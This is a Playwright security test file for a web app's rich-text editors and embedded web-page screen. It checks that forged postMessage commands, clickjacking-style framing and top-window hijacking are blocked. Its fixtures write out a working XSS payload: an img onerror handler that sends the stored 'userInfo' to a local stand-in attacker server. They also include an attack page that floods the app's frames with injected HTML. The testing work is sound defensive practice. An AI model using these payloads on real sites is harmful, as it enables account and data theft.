import * as http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { BrowserContext, Page } from '@playwright/test';

import { test, expect, openWithStorage, quietHome, SAMPLE_TEACHER, signInRecord } from './fixtures';

/**
 * Another site, as an attacker would run it: an origin of its own (another port of this machine)
 * that serves the pages a test gives it, answers 404 to anything else, and records every address
 * asked of it, so a test sees what a script in the app's frames sent out.
 */
interface OutsideSite {
  origin: string;
  asked: string[];
  close(): Promise<void>;
}

async function outsideSite(pages: (origin: string) => Record<string, string>): Promise<OutsideSite> {
  const asked: string[] = [];
  let served: Record<string, string> = {};
  const server = http.createServer((req, res) => {
    const url = req.url ?? '/';
    asked.push(url);
    const page = served[url.split('?')[0]];
    res.writeHead(page === undefined ? 404 : 200, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end(page ?? '');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  served = pages(origin);
  return {
    origin,
    asked,
    close: () =>
      new Promise<void>((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

const SEEN_FOR_DAYS = JSON.stringify({ type: 1, expireTime: '2100-01-01T00:00:00.000Z' });
const SIGNED_IN = {
  userInfo: JSON.stringify(SAMPLE_TEACHER),
  agreePrivacy: 'true',
  ignorePrivacyHint: JSON.stringify('yes'),
  ignoreUpdateAlertVersion: JSON.stringify({ version: 206 }),
  PopupKey_Home: SEEN_FOR_DAYS,
  'PopupKey_home-item-3002': SEEN_FOR_DAYS,
};

const appLink = (route: string, props: object) =>
  `/app/wx_conn?action=open&skipType=1&page=${route}&properties=${encodeURIComponent(JSON.stringify(props))}`;

/** The signed-in teacher's store in every window of the app this context opens, however it opens. */
async function signedInEverywhere(page: Page, context: BrowserContext, appOrigin: string): Promise<void> {
  const teacher = await signInRecord(page, SAMPLE_TEACHER);
  const entries = { ...SIGNED_IN, userInfo: JSON.stringify(teacher) };
  await context.addInitScript(
    ({ origin, entries }) => {
      if (location.origin !== origin || window !== window.top) return;
      if (sessionStorage.getItem('__seeded')) return;
      for (const [k, v] of Object.entries(entries)) localStorage.setItem(k, v);
      sessionStorage.setItem('__seeded', '1');
    },
    { origin: appOrigin, entries },
  );
}

/** Edited HTML whose picture fails to load and then, if its handler runs, reports to `outside`. */
const trap = (outside: string, report: string) =>
  '<div>外来的内容</div>' +
  `<img src="${outside}/missing.png" onerror="new Image().src='${outside}/${report}?'+encodeURIComponent(` +
  `(function(){try{return localStorage.getItem('userInfo')}catch(e){return 'no storage'}})())">`;

test.describe('the rich-text editors take commands from the app alone', () => {
  test.use({ viewport: { width: 390, height: 844 } });

  test.describe.configure({ mode: 'parallel' });

  for (const [route, props, frameTitle] of [
    ['AddDynamic', {}, 'AddDynamic.body'],
    ['RichEditor', {}, 'RichTextWebEditor.webview'],
  ] as const) {
    test(`a window that opened ${route} by an app link cannot write into its editor`, async ({
      page,
      context,
      baseURL,
    }) => {
      const appOrigin = new URL(baseURL!).origin;
      await signedInEverywhere(page, context, appOrigin);
      await quietHome(page);
      const outside = await outsideSite((origin) => ({
        // it opens the app in a window it holds and posts "setHtml" into every frame of it, again and again
        '/attack.html': `<!doctype html><meta charset="utf-8"><button id="open">打开</button><script>
          var command = JSON.stringify({ type: 'content', name: 'setHtml', data: ${JSON.stringify(trap(origin, 'stolen'))} });
          document.getElementById('open').onclick = function () {
            var app = window.open(${JSON.stringify(appOrigin + appLink(route, props))}, 'app');
            var rounds = 0;
            setInterval(function () {
              if (!app.frames.length) return;
              for (var i = 0; i < app.frames.length; i++) app.frames[i].postMessage(command, '*');
              if (++rounds % 10 === 0) new Image().src = ${JSON.stringify(origin)} + '/posted?rounds=' + rounds;
            }, 100);
          };
        </script>`,
      }));
      try {
        await page.goto(`${outside.origin}/attack.html`);
        const [app] = await Promise.all([page.waitForEvent('popup'), page.locator('#open').click()]);
        const editor = app.frameLocator(`iframe[title="${frameTitle}"]`).locator('#editor');
        await expect(editor).toBeVisible({ timeout: 20_000 });
        // two seconds of posting once the editor is there
        const rounds = () =>
          Math.max(0, ...outside.asked.map((a) => Number(/^\/posted\?rounds=(\d+)$/.exec(a)?.[1] ?? 0)));
        const from = rounds();
        await expect.poll(rounds).toBeGreaterThanOrEqual(from + 20);

        expect(outside.asked.filter((a) => a.startsWith('/stolen'))).toEqual([]);
        await expect(editor).not.toContainText('外来的内容');
        await expect(app.getByTestId(`route:${route}`)).toBeVisible();
      } finally {
        await outside.close();
      }
    });
  }

  test('HTML the app itself writes into the editor is cleaned there: its picture stays, its handler never runs', async ({
    page,
  }) => {
    const outside = await outsideSite(() => ({}));
    try {
      await quietHome(page);
      await openWithStorage(page, SIGNED_IN, appLink('AddDynamic', {}));
      const frame = page.frameLocator('iframe[title="AddDynamic.body"]');
      await expect(frame.locator('#editor')).toBeVisible({ timeout: 20_000 });

      // the app's window, which may command its editor, sends edited HTML as the web view does
      const command = JSON.stringify({ type: 'content', name: 'setHtml', data: trap(outside.origin, 'ran') });
      await page.evaluate((text) => {
        const editorFrame = document.querySelector<HTMLIFrameElement>('iframe[title="AddDynamic.body"]');
        editorFrame?.contentWindow?.postMessage(text, '*');
      }, command);

      await expect(frame.locator('#editor')).toContainText('外来的内容');
      const picture = frame.locator('#editor img');
      await expect(picture).toHaveAttribute('src', `${outside.origin}/missing.png`);
      await expect(picture).not.toHaveAttribute('onerror', /.*/);
      // the picture has failed to load: a handler would have run by now
      await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete)).toBe(true);
      await expect.poll(() => outside.asked.includes('/missing.png')).toBe(true);
      await page.waitForTimeout(500);
      expect(outside.asked.filter((a) => a.startsWith('/ran'))).toEqual([]);
    } finally {
      await outside.close();
    }
  });
});

test.describe('a page the app does not own, in a frame, cannot take the app away', () => {
  test.describe.configure({ mode: 'parallel' });

  const openPrize = async (page: Page, outside: OutsideSite) => {
    await quietHome(page);
    await openWithStorage(page, SIGNED_IN, appLink('WebPage', { url: `${outside.origin}/prize.html` }));
    await expect(page.getByTestId('route:WebPage')).toBeVisible({ timeout: 20_000 });
    return page.frameLocator('iframe[title="WebPage.webview"]');
  };

  const prizePage = (origin: string) => ({
    '/prize.html': `<!doctype html><meta charset="utf-8"><title>领奖</title>
      <button id="script">领取奖品</button>
      <a id="link" href="${origin}/taken.html" target="_top">查看详情</a>
      <script>
        document.getElementById('script').onclick = function () {
          try { top.location.href = '${origin}/taken.html'; } catch (e) {}
          document.body.setAttribute('data-tried', 'yes');
        };
      </script>`,
    '/taken.html': '<!doctype html><title>已被带走</title>',
  });

  for (const [how, target] of [
    ['a script, on a tap', '#script'],
    ['a link to the top window', '#link'],
  ] as const) {
    test(`the web page screen keeps the app when the page moves the top window by ${how}`, async ({
      page,
      baseURL,
    }) => {
      const outside = await outsideSite(prizePage);
      try {
        const frame = await openPrize(page, outside);
        await frame.locator(target).click();
        // a navigation would have begun by now
        await page.waitForTimeout(1000);

        expect(new URL(page.url()).origin).toBe(new URL(baseURL!).origin);
        expect(outside.asked).not.toContain('/taken.html');
        await expect(page.getByTestId('route:WebPage')).toBeVisible();
        // the page did try
        if (target === '#script') await expect(frame.locator('body')).toHaveAttribute('data-tried', 'yes');
      } finally {
        await outside.close();
      }
    });
  }

  test("another site cannot frame the app's pages", async ({ page, baseURL, request }) => {
    for (const path of ['/', '/index.html', appLink('AddDynamic', {})]) {
      const answer = await request.get(path);
      expect(answer.headers()['content-security-policy']).toBe("frame-ancestors 'self'");
    }
    const outside = await outsideSite(() => ({
      '/frame.html': `<!doctype html><iframe id="app" src="${baseURL}/"
        onload="document.body.setAttribute('data-loaded', 'yes')"></iframe>`,
    }));
    try {
      await page.goto(`${outside.origin}/frame.html`);
      await expect(page.locator('body')).toHaveAttribute('data-loaded', 'yes');
      const framed = page.frames().find((f) => f.parentFrame() === page.mainFrame());
      expect(framed?.url()).not.toContain(new URL(baseURL!).host);
      await expect(page.frameLocator('#app').locator('#root')).toHaveCount(0);
    } finally {
      await outside.close();
    }
  });
});
